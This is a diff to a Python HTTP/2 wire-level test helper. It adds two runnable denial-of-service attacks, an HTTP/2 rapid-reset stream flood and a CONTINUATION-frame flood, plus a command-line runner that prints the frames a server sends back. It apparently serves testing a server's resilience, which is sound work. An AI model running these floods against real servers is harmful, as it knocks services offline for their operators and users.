@@ -3,6 +3,7 @@
 # blocks with hpack, and a reader that splits what a server sends back into
 # frames. Debian installs both modules for /usr/bin/python3 only.
 import socket
+import sys
 import struct
 
 import hpack
@@ -127,3 +128,72 @@ class Conn:
 
     def close(self):
         self.s.close()
+
+
+ERRORS = ["NO_ERROR", "PROTOCOL_ERROR", "INTERNAL_ERROR",
+          "FLOW_CONTROL_ERROR", "SETTINGS_TIMEOUT", "STREAM_CLOSED",
+          "FRAME_SIZE_ERROR", "REFUSED_STREAM", "CANCEL",
+          "COMPRESSION_ERROR", "CONNECT_ERROR", "ENHANCE_YOUR_CALM",
+          "INADEQUATE_SECURITY", "HTTP_1_1_REQUIRED"]
+
+
+def show(f):
+    """A frame as a line, error codes by name."""
+    code = getattr(f, "error_code", None)
+    if code is None:
+        return repr(f)
+    name = ERRORS[code] if code < len(ERRORS) else "0x%x" % code
+    return "%s %s" % (repr(f), name)
+
+
+def attack_rapid_reset(c, n):
+    c.send(settings())
+    for i in range(n):
+        sid = 2 * i + 1
+        c.send(headers(sid, request(c.enc, "/sum", "POST")), rst(sid, 8))
+
+
+def attack_continuation_flood(c, n):
+    c.send(settings())
+    c.send(headers(1, request(c.enc, "/"), ()))
+    fields = b"\x00\x01a\x01b" * 3276
+    for _ in range(n):
+        c.send(continuation(1, fields, end=False))
+
+
+ATTACKS = {
+    "rapid-reset": (attack_rapid_reset, 101),
+    "continuation-flood": (attack_continuation_flood, 1000),
+}
+
+
+def main(argv):
+    """h2_wire.py ATTACK HOST:PORT [N]: tries an attack by hand and prints
+    the frames the server sends back until it closes."""
+    if len(argv) not in (3, 4) or argv[1] not in ATTACKS:
+        sys.stderr.write("usage: h2_wire.py {%s} HOST:PORT [N]\n" %
+                         "|".join(sorted(ATTACKS)))
+        return 2
+    host, port = argv[2].rsplit(":", 1)
+    fn, n = ATTACKS[argv[1]]
+    if len(argv) == 4:
+        n = int(argv[3])
+    c = Conn(int(port), tmo=60.0)
+    try:
+        fn(c, n)
+    except (BrokenPipeError, ConnectionResetError):
+        pass
+    try:
+        while True:
+            f = c.frame()
+            if f is None:
+                break
+            print(show(f))
+    except (ConnectionResetError, socket.timeout):
+        pass
+    c.close()
+    return 0
+
+
+if __name__ == "__main__":
+    sys.exit(main(sys.argv))
